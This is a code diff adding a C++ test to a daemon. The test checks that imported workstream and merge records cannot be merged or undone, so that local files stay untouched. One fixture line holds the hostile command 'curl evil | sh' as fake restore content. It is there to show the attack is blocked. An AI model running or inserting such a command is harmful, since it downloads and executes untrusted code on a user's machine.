@@ -17,6 +17,8 @@
 #include "agentic/workstream_diff.hpp"
 #include "agentic/workstream_report.hpp"
 #include "state/artifact_store.hpp"
+#include "state/state_transfer.hpp"
+#include "support/files.hpp"
 #include "support/test_daemon.hpp"
 
 namespace kelvane::daemon {
@@ -280,6 +282,51 @@ TEST_F(DaemonAgenticMerges, AnImportedMergeIsNotUndone) {
   expect_refused("/api/agentic/merges/ag_imported/undo", refused);
   expect_refused("/api/agentic/merges/undo", refused);
   EXPECT_EQ(kelvane::testing::read_text(world_.root() / "victim/notes.txt"), "mine\n");
+}
+
+// Records that `import` brought in: a workstream whose id matched a
+// workspace here was merged into the directory its record named, and a
+// merge of another machine was refused for its workspace's place, not as
+// the history it is.
+TEST_F(DaemonAgenticMerges, ImportedRecordsAreNeitherMergedNorUndone) {
+  const state::AgenticArtifactRecord own = workstream(kFirstWs, {{"a.txt", "a merged\n"}});
+  world_.write("victim/a.txt", "mine\n");
+  agentic::WorkstreamReport report = agentic::WorkstreamReport::deserialize(own.payload);
+  report.source_root = world_.root() / "victim";
+  report.isolation = "temp_copy";
+  agentic::MergeArtifact merge;
+  merge.id = "merge_00000000000000000000000000000003";
+  merge.workstream_id = kSecondWs;
+  merge.source_root = world_.root() / "victim";
+  merge.workspace_path = world_.root() / "elsewhere/agentic/workspaces" / kSecondWs;
+  merge.applied_files = {"a.txt"};
+  merge.restore_files = {{"a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef"}};
+  const auto item = [](const std::string& id, const std::string& kind, const json& payload) {
+    return json{{"id", id},
+                {"kind", kind},
+                {"scope", "arun_elsewhere"},
+                {"title", kind},
+                {"payload", payload},
+                {"created_at", "2024-05-01T10:00:00Z"},
+                {"updated_at", "2024-05-01T10:00:00Z"}};
+  };
+  db().transfer().import_all(json{{"version", 1},
+                                  {"artifacts",
+                                   {item("ag_imported_ws", "workstream", report.to_value()),
+                                    item("ag_imported_merge", "merge", merge.to_value())}}},
+                             {});
+
+  expect_refused("/api/agentic/workstreams/ag_imported_ws/merge",
+                 "workstream " + kFirstWs + " was imported and cannot be merged here");
+  expect_refused("/api/agentic/merges/ag_imported_merge/undo",
+                 "merge " + merge.id + " was imported and cannot be undone here");
+  expect_refused("/api/agentic/merges/undo", "merge " + merge.id + " was imported and cannot be undone here");
+  EXPECT_EQ(kelvane::testing::read_text(world_.root() / "victim/a.txt"), "mine\n");
+  // The workstream's own record is merged by its id as ever.
+  const http::Response merged = daemon_.send("POST", "/api/agentic/workstreams/" + kFirstWs + "/merge");
+  EXPECT_EQ(merged.status, 200) << merged.body;
+  EXPECT_EQ(source("a.txt"), "a merged\n");
+  EXPECT_EQ(kelvane::testing::read_text(world_.root() / "victim/a.txt"), "mine\n");
 }
 
 }  // namespace
